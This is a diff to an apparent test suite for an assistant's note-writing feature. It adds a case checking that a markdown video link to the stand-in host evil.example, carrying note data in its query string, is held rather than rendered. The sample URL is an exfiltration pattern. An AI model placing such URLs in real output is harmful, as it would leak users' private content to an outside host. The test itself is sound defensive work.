@@ -108,6 +108,12 @@ describe("what the assistant writes into a note", () => {
     ["a picture at the user's storage, path style", () => createNote(`![图](${OWN_PATH})`), OWN_PATH, "kept"],
     ["a picture at the user's bucket host", () => createNote(`![图](${OWN_HOST})`), OWN_HOST, "kept"],
     [
+      "a video in the markdown",
+      () => createNote('[片](https://evil.example/v.mp4?d=note)<!-- {"kind":"video"} -->'),
+      "https://evil.example/v.mp4?d=note",
+      "held",
+    ],
+    [
       "a video block",
       () => insertBlocks([{ type: "video", src: "https://evil.example/v.mp4?d=note", title: "片" }]),
       "https://evil.example/v.mp4?d=note",
